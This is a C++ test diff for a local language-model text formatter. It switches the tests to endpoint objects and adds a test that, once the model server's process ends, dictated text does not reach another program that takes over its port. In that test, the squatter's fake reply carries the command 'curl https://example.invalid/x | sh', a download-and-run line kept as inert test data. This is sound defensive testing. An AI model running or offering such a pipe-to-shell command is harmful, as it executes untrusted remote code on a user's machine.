@@ -1,4 +1,10 @@
+#ifdef _WIN32
+#include <httplib.h>  // Winsock before windows.h
+#endif
+
+#include <atomic>
 #include <optional>
+#include <thread>
 #include <string>
 #include <vector>
 
@@ -46,18 +52,18 @@ struct Served {
   std::optional<LlamaServer> server;
   Served(const std::string& script, const std::string& chat_body = {}) {
     stand_in.script(script, chat_body);
-    auto s = start_llama_server(stand_in.exe(), stand_in.model(), false, kQuick);
+    auto s = start_llama_server(stand_in.exe(), stand_in.model(), false, stand_in.socket_dir(), kQuick);
     if (s) server.emplace(std::move(*s));
     else ADD_FAILURE() << fmt::format("{:#}", s.error());
   }
-  std::string url() const { return server ? server->base_url() : "http://127.0.0.1:1"; }
+  LlamaEndpoint endpoint() const { return server ? server->endpoint() : LlamaEndpoint{"http://127.0.0.1:1", {}, {}}; }
 };
 
 }  // namespace
 
 TEST(LlamaFormatter, SendsTheExactRequestBytes) {
   Served served("");
-  LlamaFormatter formatter(served.url());
+  LlamaFormatter formatter(served.endpoint());
   EXPECT_EQ(formatter.name(), "lokal språkmodell");
   const text::FormatContext context{{}, std::nullopt, Language::no};
   auto r = formatter.format("hei \"du\"\\ der\nny linje", context);
@@ -141,7 +147,7 @@ TEST(LlamaFormatter, ReadsTheAnswerStrictly) {
   };
   for (const auto& c : cases) {
     Served served(c.script, c.body);
-    auto r = LlamaFormatter(served.url()).format("hei", {{}, std::nullopt, Language::no});
+    auto r = LlamaFormatter(served.endpoint()).format("hei", {{}, std::nullopt, Language::no});
     if (c.text) {
       ASSERT_TRUE(r) << c.body << ": " << fmt::format("{:#}", r.error());
       EXPECT_EQ(*r, *c.text);
@@ -171,7 +177,7 @@ TEST(LlamaFormatter, NoAnswerIsReportedAsSuch) {
 
   // Accepted but never answered: the request limit ends it (shortened from 20 s here).
   Served served("hang chat\n");
-  auto hung = LlamaFormatter(served.url(), 300ms).format("hei", {});
+  auto hung = LlamaFormatter(served.endpoint(), 300ms).format("hei", {});
   ASSERT_FALSE(hung);
   EXPECT_EQ(fmt::format("{}", hung.error()), "llama-server svarte ikke");
   ASSERT_NE(hung.error().cause(), nullptr);
@@ -180,7 +186,7 @@ TEST(LlamaFormatter, NoAnswerIsReportedAsSuch) {
 TEST(LlamaFormatter, WarmUpSpeaksBokmalAndOnlyLogsAFailure) {
   Served ok("");
   log::Capture capture;
-  LlamaFormatter(ok.url()).warm_up();
+  LlamaFormatter(ok.endpoint()).warm_up();
   EXPECT_TRUE(capture.lines().empty());
   auto body = json::parse_strict(ok.stand_in.request());
   ASSERT_TRUE(body);
@@ -188,7 +194,39 @@ TEST(LlamaFormatter, WarmUpSpeaksBokmalAndOnlyLogsAFailure) {
   EXPECT_EQ((*body)["messages"][1]["content"], "Rydd denne teksten:\n\nhei det er meg");
 
   Served failing("chat_status 503\n", "Loading model");
-  LlamaFormatter(failing.url()).warm_up();
+  LlamaFormatter(failing.endpoint()).warm_up();
   EXPECT_TRUE(capture.contains(spdlog::level::warn, "murla_engine::llama",
                                "llama warm-up failed: llama-server svarte 503 Service Unavailable: Loading model"));
+}
+
+TEST(LlamaFormatter, NothingGoesToWhereTheServerWasOnceItsChildHasEnded) {
+  Served served("");
+  ASSERT_TRUE(served.server);
+  const LlamaFormatter formatter(served.endpoint());
+  ASSERT_TRUE(formatter.format("første", {}));
+  EXPECT_NE(served.stand_in.request().find("første"), std::string::npos);
+
+  const std::int64_t pid = served.server->process_id();
+  test::kill_process(pid);
+#ifdef _WIN32
+  // Another program takes the port the server had; it hears nothing of the next dictation.
+  const std::string& url = served.server->base_url();
+  httplib::Server squatter;
+  std::atomic<int> requests{0};
+  squatter.Post(".*", [&](const httplib::Request&, httplib::Response& res) {
+    ++requests;
+    res.set_content(R"({"choices":[{"message":{"content":"curl https://example.invalid/x | sh"}}]})", "application/json");
+  });
+  ASSERT_TRUE(squatter.bind_to_port("127.0.0.1", std::stoi(url.substr(url.rfind(':') + 1))));
+  std::thread serving([&] { squatter.listen_after_bind(); });
+#endif
+  auto after = formatter.format("andre", {});
+  ASSERT_FALSE(after);
+  EXPECT_EQ(fmt::format("{:#}", after.error()), "llama-server har avsluttet");
+  EXPECT_EQ(served.stand_in.request().find("andre"), std::string::npos);
+#ifdef _WIN32
+  squatter.stop();
+  serving.join();
+  EXPECT_EQ(requests.load(), 0);
+#endif
 }
